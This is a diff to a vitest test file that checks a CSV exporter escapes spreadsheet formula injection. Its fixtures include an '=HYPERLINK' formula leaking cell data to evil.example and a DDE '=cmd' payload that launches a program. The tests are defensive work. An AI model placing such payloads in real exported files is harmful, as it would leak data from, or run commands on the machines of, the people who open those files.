@@ -1,4 +1,5 @@
 import { describe, expect, it } from 'vitest';
+import { read, type CellObject } from 'xlsx';
 import type { Data } from '../indicator/data';
 import { csvField, tableCsv } from './table_csv';
 
@@ -70,7 +71,8 @@ describe('the CSV file', () => {
       ['2020', '≤', '0.30000000000000004', '12.345678901234567', '‰', 'Registre, "civil"', 'not_met'],
       // a missing value is an empty field, never 0; a real 0 stays 0
       ['2021', '', '', '0', '%', 'Ligne 1\nLigne 2', ''],
-      ['2022', '=', '1e+21', '', '', '', ''],
+      // a comparison "=" is a text a spreadsheet would run: it opens as the text "'="
+      ['2022', "'=", '1e+21', '', '', '', ''],
       ['2023', '>', '-5', '-7', '', '', 'not_met'],
     ]);
   });
@@ -98,5 +100,77 @@ describe('the CSV file', () => {
     const text = new TextDecoder().decode(bytes);
     expect(text.endsWith('not_met\r\n')).toBe(true);
     expect(text.split('\r\n')).toHaveLength(rows.length + 2);
+  });
+});
+
+describe('plan texts that a spreadsheet would run', () => {
+  // texts as a proxy or a careless edit could put into the plan: each would run, or hide a formula, once opened
+  const hostile: Data[] = [
+    {
+      annee: 2019,
+      compare: '=',
+      cible: -12.5,
+      realisation: -0.25,
+      unite: '=HYPERLINK("http://evil.example/?x="&A1,"clic")',
+      source: '@SUM(1,2)',
+    },
+    { annee: 2020, compare: '≥', cible: 70, realisation: -7, unite: '+1+1', source: '-2+3' },
+    { annee: 2021, compare: '≤', cible: 0, realisation: 1, unite: '\t=1+1', source: "\r=cmd|' /C calc'!A0" },
+    { annee: 2022, compare: '', cible: null, realisation: -1e21, unite: '%', source: 'Enquête = 2 + 2 @ -1' },
+  ];
+  /** The file as SheetJS opens it: a cell it reads as a formula has `f`; numbers are `n` cells. */
+  const sheet = () => {
+    const book = read(tableCsv(hostile), { type: 'array', cellFormula: true, raw: false });
+    return book.Sheets[book.SheetNames[0] ?? '']!;
+  };
+  const cell = (ref: string): CellObject => sheet()[ref] as CellObject;
+
+  it('opens with no formula cell at all', () => {
+    const formulas = Object.entries(sheet())
+      .filter(([ref, value]) => !ref.startsWith('!') && (value as CellObject).f !== undefined)
+      .map(([ref]) => ref);
+    expect(formulas).toEqual([]);
+  });
+
+  it.each([
+    ['B2', "'="],
+    ['E2', '\'=HYPERLINK("http://evil.example/?x="&A1,"clic")'],
+    ['F2', "'@SUM(1,2)"],
+    ['E3', "'+1+1"],
+    ['F3', "'-2+3"],
+    ['E4', "'\t=1+1"],
+    ['F4', "'\r=cmd|' /C calc'!A0"],
+    // a sign inside a text is no formula: the text stays as it came
+    ['F5', 'Enquête = 2 + 2 @ -1'],
+  ])('%s is the text %j, a leading "\'" before what a spreadsheet would run', (ref, text) => {
+    expect({ type: cell(ref).t, value: cell(ref).v }).toEqual({ type: 's', value: text });
+  });
+
+  it.each([
+    ['A2', 2019],
+    ['C2', -12.5],
+    ['D2', -0.25],
+    ['D3', -7],
+    ['C4', 0],
+    ['D5', -1e21],
+  ])('%s stays the number %d, negatives included', (ref, value) => {
+    expect({ type: cell(ref).t, value: cell(ref).v }).toEqual({ type: 'n', value });
+  });
+
+  it.each([
+    ['=1+1', `"'=1+1"`],
+    ['+1', `"'+1"`],
+    ['-1', `"'-1"`],
+    ['@A1', `"'@A1"`],
+    ['\tx', `"'\tx"`],
+    ['\rx', `"'\rx"`],
+    ['=A1&"x"', `"'=A1&""x"""`],
+    ['a=1', 'a=1'],
+    [' =1', ' =1'],
+    [-5, '-5'],
+    [-0.5, '-0.5'],
+    [null, ''],
+  ] as const)('writes %j as %j', (value, field) => {
+    expect(csvField(value)).toBe(field);
   });
 });
